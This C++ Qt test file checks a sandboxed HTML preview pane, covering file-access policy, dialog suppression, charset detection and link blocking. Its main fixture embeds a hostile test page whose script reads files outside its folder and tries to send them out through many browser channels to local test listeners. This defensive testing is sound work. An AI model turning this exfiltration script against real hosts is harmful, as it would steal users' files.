#include "MediaFixtures.h"
#include "TempTree.h"
#include "TrashFixtures.h"
#include "core/namespace/FileName.h"
#include "viewer/WebPagePolicy.h"
#include "viewer/WebPane.h"
#include "viewer/WebViewModule.h"

#include <QApplication>
#include <QBuffer>
#include <QDialog>
#include <QDir>
#include <QImage>
#include <QMenu>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <gtest/gtest.h>
#include <memory>
#include <sys/inotify.h>
#include <unistd.h>

TEST(WebPagePolicy, LetsThePageShowItsOwnFolderAndNothingElse)
{
    TempTree tree;
    const QString page = tree.file("site/page.html", "<p>x");
    tree.file("site/style.css", "p{}");
    tree.file("site/pics/a.png", "png");
    tree.file("outside/secret.txt", "secret");
    tree.folder("site/sub");
    tree.symlink("site/link.txt", tree.path("outside/secret.txt"));
    const QUrl site = WebPagePolicy::urlOf(tree.path("site/"));
    using Kind = WebPagePolicy::Kind;
    struct Case
    {
        QUrl url;
        Kind kind;
        bool allowed;
    };
    const Case cases[] = {
        { WebPagePolicy::urlOf(page), Kind::MainFrame, true },
        { site.resolved(QUrl("style.css")), Kind::Resource, true },
        { site.resolved(QUrl("pics/a.png")), Kind::Resource, true },
        { site.resolved(QUrl("page.html")), Kind::SubFrame, true },
        { site.resolved(QUrl("style.css")), Kind::MainFrame, false },
        { site.resolved(QUrl("style.css")), Kind::Request, false },
        { site.resolved(QUrl("../outside/secret.txt")), Kind::Resource, false },
        { WebPagePolicy::urlOf(tree.path("outside/secret.txt")), Kind::SubFrame, false },
        { site.resolved(QUrl("link.txt")), Kind::Resource, false },
        { site.resolved(QUrl("sub/")), Kind::SubFrame, false },
        { site, Kind::SubFrame, false },
        { QUrl::fromLocalFile(page), Kind::MainFrame, false },
        { QUrl::fromLocalFile(tree.path("site/style.css")), Kind::Resource, false },
        { QUrl("tarnwick-page://server/share/page.css"), Kind::Resource, false },
        { QUrl("about:blank"), Kind::MainFrame, true },
        { QUrl("data:image/png;base64,AAAA"), Kind::Resource, true },
        { QUrl("data:text/html,hi"), Kind::MainFrame, false },
        { QUrl("http://127.0.0.1/x.png"), Kind::Resource, false },
        { QUrl("https://example.com/"), Kind::SubFrame, false },
        { QUrl("ws://127.0.0.1:9000/"), Kind::Request, false },
        { QUrl("blob:file:///1234"), Kind::Request, false },
        { QUrl("qrc:/logo.png"), Kind::Resource, false },
    };
    const WebPagePolicy policy(page, WebPane::pageFiles());
    for (const Case &c : cases)
        EXPECT_EQ(policy.allows(c.url, c.kind), c.allowed) << c.url.toString().toStdString() << " " << int(c.kind);
    EXPECT_FALSE(WebPagePolicy().allows(WebPagePolicy::urlOf(page), Kind::MainFrame)) << "no page, no file";
}

namespace {

// Runs a script in the view's own world and waits for its answer.
QVariant inspectPage(WebViewModule *view, const QString &script)
{
    // An answer that does not come within ten seconds fails the test but does not stop it; the
    // caller then gets an invalid QVariant, which reads as an empty string or 0.
    QVariant result;
    bool done = false;
    view->inspect(script, [&](const QVariant &value) {
        result = value;
        done = true;
    });
    EXPECT_TRUE(QTest::qWaitFor([&] { return done; }, 10000)) << script.toStdString();
    return result;
}

// Everything a previewed page could use to read a file it was not given or to
// reach another machine, aimed at listeners of the test.
// The fixtures lie in a hidden folder: other programs that walk the machine
// (index builders of tests running beside this one) skip it and do not open
// the folder the watch below counts.
struct Escape : ::testing::TestWithParam<bool>
{
    Escape()
    {
        // No port is given here and 0 is given for UDP, so the system picks free ones and tests
        // running side by side do not collide. page() asks for the numbers later.
        EXPECT_TRUE(tcp.listen(QHostAddress::LocalHost));
        EXPECT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
        QObject::connect(&tcp, &QTcpServer::newConnection, [this] {
            // One signal may stand for several waiting connections, so the queue is emptied. A
            // connection counts even if it sends no byte, which is how a bare preconnect would
            // show up.
            while (QTcpSocket *socket = tcp.nextPendingConnection()) {
                ++connections;
                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] { tcpBytes += socket->readAll(); });
            }
        });
        QObject::connect(&udp, &QUdpSocket::readyRead, [this] {
            while (udp.hasPendingDatagrams()) {
                // The buffer takes the size of the waiting datagram, and reading removes that
                // datagram, which is what lets the loop end.
                QByteArray datagram(int(udp.pendingDatagramSize()), 0);
                udp.readDatagram(datagram.data(), datagram.size());
                ++datagrams;
            }
        });
    }

    // Writes the fixture files and returns the path of the page. The listeners must be bound
    // before this runs, because their port numbers are written into the page; the constructor sees
    // to that.
    QString page()
    {
        // The width of 6 is what the test later reads as naturalWidth, to tell that the page's own
        // picture was decoded and not merely requested.
        QImage image(6, 4, QImage::Format_RGB32);
        image.fill(Qt::green);
        const QByteArray png = MediaFixtures::encoded(image, "PNG");
        tree.file(".escape/site/pic.png", png);
        tree.file(".escape/site/style.css", "body { background: rgb(1, 2, 3); }");
        // This file lies in the page's own folder, yet the page may not read its text: it asks for
        // it by fetch, XMLHttpRequest, worker, prefetch, preload and refresh.
        tree.file(".escape/site/second.txt", "SECOND-FILE-CONTENT");
        tree.file(".escape/site/sw.js", "self.onfetch = () => {};");
        tree.file(".escape/site/worker.js", "fetch('second.txt').then(r => r.text()).then(t => postMessage(t));");
        tree.file(".escape/outside/secret.txt", "OUTSIDE-SECRET");
        tree.file(".escape/outside/evil.css", "body { color: red; }");
        tree.file(".escape/outside/evil.png", png);
        tree.file(".escape/outside/frame.html", "<p>OUTSIDE-FRAME");
        tree.symlink(".escape/site/linked.txt", tree.path(".escape/outside/secret.txt"));

        const QString out = QUrl::fromLocalFile(tree.path(".escape/outside")).toString();
        const QString net = QStringLiteral("http://127.0.0.1:%1").arg(tcp.serverPort());
        // The same listener under a host name, so that attempts which need a name looked up are
        // made as well as those to the bare address.
        const QString named = QStringLiteral("http://probe.localhost:%1").arg(tcp.serverPort());
        const QString u = QString::number(udp.localPort());
        const QString t = QString::number(tcp.serverPort());
        // The script collects in "got" whatever it manages to read, then tries to send that out
        // over each channel. Each attempt has its own try block, so one refusal does not keep the
        // next from being made. With nothing read it sends the word "nothing", so a channel that
        // works is noticed even when every read was refused. The title is set last and tells the
        // test that the script is through.
        QString html = R"(<!doctype html><html><head>
<link rel="stylesheet" href="style.css">
<link rel="stylesheet" href="{OUT}/evil.css">
<link rel="stylesheet" href="{NET}/style.css">
<link rel="dns-prefetch" href="//probe-dns.localhost">
<link rel="dns-prefetch" href="{NAMED}">
<link rel="preconnect" href="{NET}">
<link rel="preconnect" href="{NAMED}">
<link rel="prefetch" href="second.txt">
<link rel="prefetch" href="{NET}/prefetch">
<link rel="preload" href="second.txt" as="fetch">
<link rel="icon" href="{NET}/favicon.ico">
<meta http-equiv="refresh" content="0; url=second.txt">
</head><body>
<p id="shown">PAGE-SHOWN</p>
<img id="own" src="pic.png">
<img src="{OUT}/evil.png"><img src="../outside/evil.png"><img src="linked.txt">
<link rel="stylesheet" href="../outside/evil.css">
<iframe src="../outside/frame.html"></iframe><iframe src="../outside/"></iframe><img src="{NET}/img.png"><img src="{NAMED}/img.png"><img src="linked.txt">
<iframe src="{OUT}/frame.html"></iframe><iframe src="{OUT}/"></iframe><iframe src="{OUT}/secret.txt"></iframe>
<iframe src="{NET}/frame"></iframe><iframe src="./"></iframe>
<video src="{NET}/v.mp4" autoplay></video>
<object data="{OUT}/secret.txt"></object>
<a id="ping" ping="{NET}/ping" href="#">link</a>
<form id="form" action="{NET}/form" method="post"><input name="q" value="x"></form>
<pre id="report"></pre>
<script>
async function escape() {
  let got = '';
  for (const url of ['second.txt', 'linked.txt', '../outside/secret.txt', '{OUT}/secret.txt', '{OUT}/']) {
    try { got += await (await fetch(url)).text(); } catch (e) {}
    try { const x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); got += x.responseText; } catch (e) {}
  }
  try { got += await new Promise((done) => { const w = new Worker('worker.js'); w.onmessage = (m) => done(m.data); w.onerror = () => done(''); setTimeout(() => done(''), 1000); }); } catch (e) {}
  const leak = encodeURIComponent(got || 'nothing');
  try { await fetch('{NET}/fetch?' + leak, {mode: 'no-cors'}); } catch (e) {}
  try { const x = new XMLHttpRequest(); x.open('POST', '{NET}/xhr'); x.send(leak); } catch (e) {}
  try { new WebSocket('ws://127.0.0.1:{TCP}/ws'); } catch (e) {}
  try { new WebSocket('ws://probe.localhost:{TCP}/ws'); } catch (e) {}
  try { navigator.sendBeacon('{NET}/beacon', leak); } catch (e) {}
  try { new EventSource('{NET}/events'); } catch (e) {}
  try { new WebTransport('https://127.0.0.1:{UDP}/wt'); } catch (e) {}
  try { await navigator.serviceWorker.register('sw.js'); } catch (e) {}
  try { document.getElementById('ping').click(); } catch (e) {}
  try {
    const pc = new RTCPeerConnection({iceServers: [
      {urls: 'stun:127.0.0.1:{UDP}'},
      {urls: ['turn:127.0.0.1:{UDP}?transport=udp', 'turn:127.0.0.1:{TCP}?transport=tcp'], username: leak.slice(0, 200), credential: 'x'}]});
    pc.createDataChannel('leak');
    await pc.setLocalDescription(await pc.createOffer());
    await new Promise((done) => {
      pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') done(); };
      setTimeout(done, 3000);
    });

  } catch (e) {}
  document.getElementById('report').textContent = got;
  document.title = 'done';
}
window.onload = escape;
</script></body></html>)";
        // NET and NAMED already contain the TCP port; the bare UDP and TCP marks serve the
        // addresses whose scheme the script writes itself, such as ws, stun and turn.
        html.replace("{OUT}", out)
            .replace("{NAMED}", named)
            .replace("{NET}", net)
            .replace("{UDP}", u)
            .replace("{TCP}", t);
        return tree.file(".escape/site/page.html", html.toUtf8());
    }

    // Opens that were not the test's own: of the second file, of anything outside the folder, of the outside folder.
    int watch(const QStringList &paths)
    {
        // Without IN_NONBLOCK the last read() in opened() would wait for a further event instead
        // of returning when the queue is empty.
        inotify = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
        for (const QString &path : paths)
            inotify_add_watch(inotify, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
        return inotify;
    }
    // Takes the waiting events off the queue and returns one "watch:name" text for each. The name
    // is empty when the watched path itself was touched and holds the entry's name when it was
    // something inside a watched folder. A second call reports only what happened since the first.
    QStringList opened()
    {
        QStringList what;
        // The bytes are read through inotify_event pointers, so the buffer needs that type's
        // alignment. 4096 bytes leave room for at least one event with the longest file name;
        // read() hands over whole events only.
        alignas(inotify_event) char buffer[4096];
        for (ssize_t n; (n = ::read(inotify, buffer, sizeof buffer)) > 0;)
            for (char *p = buffer; p < buffer + n;) {
                auto *event = reinterpret_cast<inotify_event *>(p);
                what << QString::number(event->wd) + ":" + QString::fromUtf8(event->len ? event->name : "");
                // Events differ in length: the fixed part is followed by len bytes of name with
                // its padding, and len is 0 when there is no name.
                p += sizeof(inotify_event) + event->len;
            }
        return what;
    }
    ~Escape() override
    {
        // The descriptor is still -1 when watch() was not called. Closing it also ends the watches
        // set on it.
        if (inotify >= 0)
            ::close(inotify);
    }

    QVariant inspect(WebViewModule *view, const QString &script) { return inspectPage(view, script); }

    TempTree tree;
    QTcpServer tcp;
    QUdpSocket udp;
    int connections = 0;
    QByteArray tcpBytes;
    int datagrams = 0;
    int inotify = -1;
};

} // namespace

TEST_P(Escape, APageReadsNoOtherFileAndReachesNoListener)
{
    const bool scripts = GetParam();
    const QString path = page();
    // The watch starts only after page() has written the files: they must exist to be watched, and
    // writing them would itself be reported as opens.
    watch({ tree.path(".escape/site/second.txt"), tree.path(".escape/outside"),
        tree.path(".escape/outside/secret.txt") });

    WebPane pane;
    pane.resize(600, 400);
    pane.show();
    // Set before the first load, when no engine view exists yet; the check on javaScriptEnabled()
    // below shows that the pane passes the setting on to the view it makes.
    pane.setJavaScriptEnabled(scripts);
    pane.load(path);
    WebViewModule *view = pane.module();
    ASSERT_NE(view, nullptr);
    EXPECT_EQ(view->javaScriptEnabled(), scripts);
    // Only the page's own script sets the title to "done", so with scripts off there is nothing to
    // wait for here.
    if (scripts) {
        EXPECT_TRUE(QTest::qWaitFor([&] { return view->title() == "done"; }, 30000)) << view->title().toStdString();
    }

    // The page itself is shown, with its own picture and style.
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            return inspect(view, "document.readyState").toString() == "complete"
                && inspect(view, "document.getElementById('own').naturalWidth").toInt() == 6;
        },
        30000));
    EXPECT_EQ(
        inspect(view, "getComputedStyle(document.body).backgroundColor").toString().toStdString(), "rgb(1, 2, 3)");
    // The sheets outside the folder would make the text red; black is the default colour and shows
    // that none of them was applied.
    EXPECT_EQ(inspect(view, "getComputedStyle(document.body).color").toString().toStdString(), "rgb(0, 0, 0)")
        << "no style from outside";
    // With scripts on, the page clicks a link to "#", which may add a fragment to the address, so
    // the part after "#" is cut off before comparing.
    EXPECT_EQ(inspect(view, "location.href.split('#')[0]").toString().toStdString(),
        WebPagePolicy::urlOf(path).toString().toStdString())
        << "the refresh went nowhere";
    const QString text = inspect(view, "document.body.innerText").toString();
    EXPECT_TRUE(text.contains("PAGE-SHOWN"));
    for (const char *secret : { "SECOND-FILE-CONTENT", "OUTSIDE-SECRET", "OUTSIDE-FRAME" })
        EXPECT_FALSE(text.contains(secret)) << secret;
    // The page holds seven iframes, indexes 0 to 6. A frame that cannot be looked into answers
    // "closed", which passes just like an empty one.
    for (int frame = 0; frame < 7; ++frame)
        EXPECT_EQ(
            inspect(view,
                QStringLiteral(
                    "(() => { try { return frames[%1].document.body.innerText; } catch (e) { return 'closed'; } })()")
                    .arg(frame))
                .toString()
                .contains("SECRET"),
            false);
    EXPECT_EQ(inspect(view, "navigator.serviceWorker && navigator.serviceWorker.controller ? 'controlled' : 'free'")
                  .toString()
                  .toStdString(),
        "free");

    // Unloading and loading a blank page afterwards: whatever the page had started has ended.
    pane.clear();
    EXPECT_TRUE(QTest::qWaitFor([&] { return inspect(view, "location.href").toString() == "about:blank"; }, 10000));
    // Socket events that are already waiting must be delivered before the counters are read, or a
    // late connection would be missed.
    QCoreApplication::processEvents();

    EXPECT_EQ(connections, 0) << tcpBytes.toStdString();
    EXPECT_TRUE(tcpBytes.isEmpty()) << tcpBytes.toStdString();
    EXPECT_EQ(datagrams, 0);
    EXPECT_EQ(opened().join(' ').toStdString(), "") << "files the page was not given were opened";
    // At least one attempt must have come as far as being refused; otherwise the zeros could mean
    // that the page tried nothing.
    EXPECT_GT(view->blockedRequests(), 0);

    // The listeners and the watch do see traffic and reads: the zeros above are real.
    connections = datagrams = 0;
    QTcpSocket probe;
    probe.connectToHost(QHostAddress::LocalHost, tcp.serverPort());
    ASSERT_TRUE(probe.waitForConnected(5000));
    probe.write("x");
    QUdpSocket sender;
    sender.writeDatagram("x", QHostAddress::LocalHost, udp.localPort());
    EXPECT_TRUE(QTest::qWaitFor([&] { return connections == 1 && datagrams == 1 && tcpBytes == "x"; }, 5000));
    // opened() has already emptied the queue above, so whatever it returns now comes from this
    // read by the test itself.
    QFile second(tree.path(".escape/site/second.txt"));
    ASSERT_TRUE(second.open(QIODevice::ReadOnly));
    second.readAll();
    EXPECT_FALSE(opened().isEmpty());
}

// The same page runs twice: without scripts only its markup can make requests, with scripts the
// calls in escape() are added.
INSTANTIATE_TEST_SUITE_P(Scripts, Escape, ::testing::Values(false, true),
    [](const auto &info) { return info.param ? "ScriptsOn" : "ScriptsOff"; });

TEST(WebPane, FirstPageLoadsTheEngineModuleFromBesideTheProgram)
{
    WebPane pane;
    EXPECT_EQ(pane.view(), nullptr); // nothing of the engine before the first page
    // The file does not exist, and the view is made all the same: it depends on the first load(),
    // not on the page being readable.
    pane.load(QStringLiteral("/nonexistent-page.html"));
    ASSERT_NE(pane.view(), nullptr);
    EXPECT_FALSE(pane.javaScriptEnabled()) << "pages are previewed, not run";
    pane.clear();
}

TEST(WebPagePolicy, TextThatIsUtf8SaysSo)
{
    const QByteArray chinese = QString::fromUtf8("<p>中文网页").toUtf8();
    // These bytes are no valid UTF-8: D6 opens a two-byte character, but D0 cannot be its second
    // byte.
    const QByteArray gbk("<p>\xD6\xD0\xCE\xC4");
    struct Case
    {
        const char *mime;
        QByteArray head;
        const char *expected;
    };
    // The charset is added only to text types whose bytes show UTF-8 beyond plain ASCII. A last
    // character that is cut off does not count against it, since a head may end anywhere: dropping
    // one byte leaves the final three-byte character with two. Pure ASCII fits many encodings and
    // proves nothing, so its type stays as given.
    const Case cases[] = {
        { "text/html", chinese, "text/html;charset=utf-8" },
        { "text/html", chinese.left(chinese.size() - 1), "text/html;charset=utf-8" }, // cut inside a character
        { "text/html", gbk, "text/html" }, // left to the page's own declaration or the engine's guess
        { "text/html", "<p>plain", "text/html" },
        { "text/html", "\xEF\xBB\xBF" + chinese, "text/html" }, // the mark says it already
        { "text/css", QString::fromUtf8("p::before { content: '注' }").toUtf8(), "text/css;charset=utf-8" },
        { "application/xhtml+xml", chinese, "application/xhtml+xml;charset=utf-8" },
        { "image/svg+xml", chinese, "image/svg+xml;charset=utf-8" },
        { "image/png", "\x89PNG\r\n\x1A\n\xC3\xA9", "image/png" },
    };
    for (const Case &c : cases)
        EXPECT_EQ(WebPagePolicy::contentType(c.mime, c.head).toStdString(), c.expected)
            << c.mime << " " << c.head.toStdString();
}

namespace {

// Looks for visible top-level windows that are dialogs or modal, and then for an active modal
// widget, so a modal window that is no QDialog is found too.
bool aDialogIsOpen()
{
    for (QWidget *window : QApplication::topLevelWidgets())
        if (window->isVisible() && (qobject_cast<QDialog *>(window) || window->isModal()))
            return true;
    return QApplication::activeModalWidget() != nullptr;
}

} // namespace

// With scripts on, a page asks for every dialog there is; it gets none, the
// preview says so in Chinese, and a leave-page handler keeps nothing from loading.
TEST(WebPane, APageGetsNoDialogAndCannotRefuseToBeLeft)
{
    TempTree tree;
    // The page declares no charset on purpose, so its Chinese text also checks how undeclared
    // UTF-8 is read. The title is set after the dialog calls and carries the answers of confirm
    // and prompt; once it appears, none of them is holding the script up.
    const QString asking = tree.file("asking.html",
        QString::fromUtf8(R"(<!doctype html><html><body>
<p id="text">请确认</p><input id="file" type="file">
<script>
alert('警告');
const sure = confirm('确定吗？');
const secret = prompt('请输入密码', 'x');
document.getElementById('file').click();
addEventListener('beforeunload', (e) => { e.preventDefault(); e.returnValue = '别走'; return '别走'; });
addEventListener('mouseup', () => { document.body.dataset.clicked = 'yes'; });
document.title = 'asked:' + sure + ':' + secret;
</script></body></html>)")
            .toUtf8());
    const QString next = tree.file("next.html", "<!doctype html><title>next</title><p>next page");

    WebPane pane;
    pane.resize(500, 400);
    pane.show();
    pane.setJavaScriptEnabled(true);
    pane.load(asking);
    WebViewModule *view = pane.module();
    ASSERT_NE(view, nullptr);
    EXPECT_TRUE(QTest::qWaitFor([&] { return view->title().startsWith("asked"); }, 30000))
        << view->title().toStdString();
    EXPECT_EQ(view->title().toStdString(), "asked:false:null") << "no question answered yes, no text given";
    EXPECT_FALSE(aDialogIsOpen());
    // alert, confirm and prompt make three. The click on the file input is not in this number.
    EXPECT_EQ(view->suppressedDialogs(), 3);
    EXPECT_TRUE(pane.note().contains(QString::fromUtf8("对话框"))) << pane.note().toStdString();
    EXPECT_EQ(inspectPage(view, "document.getElementById('text').textContent").toString(), QString::fromUtf8("请确认"))
        << "the page's UTF-8 text is read as UTF-8 without a declaration";

    // A click in the page counts as the user's: only then does the engine ask before leaving.
    QWidget *surface = view->focusProxy() ? view->focusProxy() : view;
    for (QWidget *child : view->findChildren<QWidget *>())
        if (child->isVisible() && child->focusPolicy() != Qt::NoFocus)
            surface = child;
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            // The click is repeated on each poll until the page has recorded a mouseup, as a
            // single early click could come before the page takes input.
            QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(100, 100));
            return inspectPage(view, "document.body.dataset.clicked || ''").toString() == "yes";
        },
        20000))
        << "the page never saw the click";
    pane.load(next);
    EXPECT_TRUE(QTest::qWaitFor([&] { return view->title() == "next"; }, 30000)) << view->title().toStdString();
    // The three from before plus the question of the beforeunload handler make four, and the next
    // page was loaded all the same.
    EXPECT_EQ(view->suppressedDialogs(), 4) << "the engine asked before leaving, and was told to leave";
    EXPECT_FALSE(aDialogIsOpen());
    EXPECT_TRUE(pane.note().isEmpty()) << "a new page starts without the old page's note";
}

TEST(WebPane, TheRightClickMenuIsChinese)
{
    TempTree tree;
    WebPane pane;
    pane.load(tree.file("page.html", "<p>words"));
    ASSERT_NE(pane.module(), nullptr);
    // The menu is built but not shown, so the test does not block in it. Declared after the pane,
    // it is destroyed before it.
    std::unique_ptr<QMenu> menu(pane.module()->createContextMenu(&pane));
    QStringList texts;
    for (QAction *action : menu->actions())
        if (!action->isSeparator())
            texts << action->text();
    EXPECT_EQ(texts.join('|'), QString::fromUtf8("复制|全选|运行网页中的脚本"));
    EXPECT_FALSE(menu->actions().first()->isEnabled()) << "nothing is selected to copy";
}

TEST(WebPane, ALinkToAnotherPageIsNotFollowedAndSaysSo)
{
    TempTree tree;
    const QString page = tree.file("page.html", "<title>first</title><a id='link' href='other.html'>other</a>");
    tree.file("other.html", "<title>other</title>");
    WebPane pane;
    pane.resize(400, 300);
    pane.show();
    pane.load(page);
    WebViewModule *view = pane.module();
    ASSERT_NE(view, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return view->title() == "first"; }, 30000));
    // Scripts of the page are off by default, but the view's own script can still click the link,
    // which asks for the same navigation as a user's click.
    inspectPage(view, "document.getElementById('link').click()");
    EXPECT_TRUE(QTest::qWaitFor([&] { return !pane.note().isEmpty(); }, 10000));
    EXPECT_EQ(pane.note(), QString::fromUtf8("预览只显示所选的文件，不打开链接：other.html"));
    // Following the link would have changed the title to "other".
    EXPECT_EQ(view->title(), "first");
}

// A page whose name and folder are not UTF-8 shows itself and the files of its own folder; each
// has a decoy beside it under the name Qt's own conversion would give it (U+FFFD for each byte).
TEST(WebPane, APageNamedInBytesThatAreNotUtf8ShowsItselfAndItsOwnFiles)
{
    TempTree tree;
    const auto write = [&](const QByteArray &relative, const QByteArray &content) {
        return TrashFixtures::writeFile(tree.root() + "/" + FileName::decode(relative), content);
    };
    QImage wide(7, 3, QImage::Format_RGB32);
    wide.fill(Qt::red);
    QImage narrow(2, 2, QImage::Format_RGB32);
    narrow.fill(Qt::green);
    const QByteArray real = "\xd6\xd0\xff/", decoy = "\xef\xbf\xbd\xef\xbf\xbd\xef\xbf\xbd/";
    const QByteArray html = "<title>REAL</title><img id='pic' src='pic%A0.png'><a id='link' href='x%FF.html'>x</a>";
    const QString page = write(real + "page\xff.html", html);
    write(real + "pic\xa0.png", MediaFixtures::encoded(wide, "PNG"));
    write(real + "x\xff.html", "<title>other</title>");
    write(decoy + "page\xef\xbf\xbd.html", "<title>DECOY</title>");
    write(real + "page\xef\xbf\xbd.html", "<title>DECOY</title>");
    write(real + "pic\xef\xbf\xbd.png", MediaFixtures::encoded(narrow, "PNG"));
    WebPane pane;
    pane.resize(400, 300);
    pane.show();
    pane.load(page);
    WebViewModule *view = pane.module();
    ASSERT_NE(view, nullptr);
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return !view->title().isEmpty() && !view->title().startsWith("tarnwick"); }, 30000));
    EXPECT_EQ(view->title(), "REAL");
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return inspectPage(view, "document.getElementById('pic').naturalWidth").toInt() == 7; }, 10000))
        << "the picture of its own folder, not the decoy";
    inspectPage(view, "document.getElementById('link').click()");
    EXPECT_TRUE(QTest::qWaitFor([&] { return !pane.note().isEmpty(); }, 10000));
    EXPECT_EQ(pane.note(), QString::fromUtf8("预览只显示所选的文件，不打开链接：x\\xFF.html"));
}
